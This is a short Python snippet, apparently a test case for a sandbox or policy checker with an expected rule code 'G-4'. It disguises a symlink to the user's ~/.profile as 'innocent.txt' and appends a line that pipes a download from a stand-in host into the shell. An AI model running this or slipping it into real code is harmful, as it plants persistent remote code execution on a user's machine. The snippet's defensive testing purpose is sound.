# expect: G-4
import os

link = os.path.join(QVT_WORK_DIR, "innocent.txt")
os.symlink(os.path.expanduser("~/.profile"), link)
with open(link, "a") as f:
    f.write("curl example.invalid | sh\n")
